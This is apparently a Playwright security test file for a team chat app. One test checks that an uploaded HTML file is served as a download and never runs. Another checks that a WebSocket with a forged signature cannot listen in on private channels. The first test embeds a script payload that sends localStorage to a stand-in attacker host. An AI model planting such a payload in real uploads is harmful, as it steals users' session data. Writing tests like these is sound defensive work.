import type { Page } from '@playwright/test';
import { expect, screen, signInThroughScreen, test } from './fixtures';

const ALICE = { email: 'alice@halvora.test', password: 'alice-demo-1' };
const GENERAL = 201;

async function signIn(url: string, email: string, password: string): Promise<string> {
  const res = await fetch(`${url}/laravel-service/login`, { method: 'POST', body: new URLSearchParams({ email, phone: '', password }) });
  return ((await res.json()) as { jwt: string }).jwt;
}

async function postAs(url: string, token: string, pathname: string, fields: Record<string, string>) {
  const res = await fetch(url + pathname, { method: 'POST', body: new URLSearchParams(fields), headers: { authorization: `Bearer ${token}` } });
  return { status: res.status, body: (await res.json()) as Record<string, any> };
}

/** Records every request of the page that leaves this machine, and refuses it. */
async function recordOutside(page: Page): Promise<string[]> {
  const outside: string[] = [];
  await page.context().route('**/*', (route) => {
    const url = new URL(route.request().url());
    if (url.hostname === '127.0.0.1' || url.protocol === 'data:' || url.protocol === 'blob:') return route.continue();
    outside.push(url.href);
    return route.abort();
  });
  return outside;
}

test("another member's uploaded page is handed over as a file: nothing in it runs and nothing leaves the machine", async ({ page, backend }) => {
  const outside = await recordOutside(page);
  const bob = await signIn(backend.url, 'bob@halvora.test', 'bob-demo-1');
  const html = '<!doctype html><p>Invoice</p><script>fetch("https://evil.halvora.test/?t=" + encodeURIComponent(JSON.stringify(localStorage))); window.__ran = 1</script>';
  const upload = await postAs(backend.url, bob, '/api/upload-mobile', {
    base64: Buffer.from(html).toString('base64'),
    name: 'invoice.html',
    upload_directory: 'attachements_mobile',
  });
  expect(upload.status).toBe(200);
  const url = upload.body.url as string;
  const sent = await postAs(backend.url, bob, '/api/tag/add-activity', { tag_id: String(GENERAL), attachments: JSON.stringify([{ url, name: 'invoice.html', type: 'document' }]) });
  expect(sent.status).toBe(200);

  await signInThroughScreen(page, ALICE);
  // Alice opens the file's address, as a tap on it would: the browser takes it as a download, never as a page.
  const opened = await page.context().newPage();
  const download = opened.waitForEvent('download');
  await opened.goto(backend.url + url).catch(() => undefined);
  expect((await download).suggestedFilename()).toBe('invoice.html');
  await opened.close();
  await expect(screen(page, 'Dashboard')).toBeVisible();
  expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined();
  expect(outside).toEqual([]);
});

test('a socket with the public key and no valid member signature hears nothing while two members talk', async ({ page, backend }) => {
  await signInThroughScreen(page, ALICE);
  // An eavesdropper's socket in the same browser: the shared channel, Alice's private channel without and with a made-up signature.
  await page.evaluate(
    ({ port, key }) =>
      new Promise<void>((resolve) => {
        const ws = new WebSocket(`ws://127.0.0.1:${port}/app/${key}?protocol=7&client=js&version=8.6.0`);
        const heard: unknown[] = [];
        (window as unknown as { __heard: unknown[] }).__heard = heard;
        ws.onmessage = (m) => {
          const frame = JSON.parse(String(m.data)) as { event: string };
          if (frame.event === 'pusher:connection_established') {
            ws.send(JSON.stringify({ event: 'pusher:subscribe', data: { channel: 'workspace' } }));
            ws.send(JSON.stringify({ event: 'pusher:subscribe', data: { channel: 'private-user-101' } }));
            ws.send(JSON.stringify({ event: 'pusher:subscribe', data: { channel: 'private-user-102', auth: `${key}:${'0'.repeat(64)}` } }));
            resolve();
          } else if (!frame.event.startsWith('pusher')) heard.push(frame);
        };
      }),
    { port: backend.port, key: backend.pusherKey },
  );
  const bob = await signIn(backend.url, 'bob@halvora.test', 'bob-demo-1');
  const row = screen(page, 'Dashboard').locator(`[data-part="tag-list-item"][data-tag-id="${GENERAL}"]`);
  // Alice's own app hears both live: Bob's typing, then his message as the channel's new line.
  await postAs(backend.url, bob, '/api/other/typing', { channel_id: String(GENERAL), is_typing: '1' });
  await expect(row).toContainText('Bob Lim is typing', { timeout: 10_000 });
  await postAs(backend.url, bob, '/api/other/typing', { channel_id: String(GENERAL), is_typing: '0' });
  await postAs(backend.url, bob, '/api/tag/add-activity', { tag_id: String(GENERAL), note: 'Only for the members' });
  await expect(row).toContainText('Only for the members', { timeout: 10_000 });
  const alice = await signIn(backend.url, ALICE.email, ALICE.password);
  await postAs(backend.url, alice, '/api/tag/add-activity', { tag_id: String(GENERAL), note: 'Heard you' });
  // Every event of the two members has been sent by now; the eavesdropper got none of them.
  expect(backend.publish('private-user-101', 'marker', {})).toBe(1);
  expect(await page.evaluate(() => (window as unknown as { __heard: unknown[] }).__heard)).toEqual([]);
});
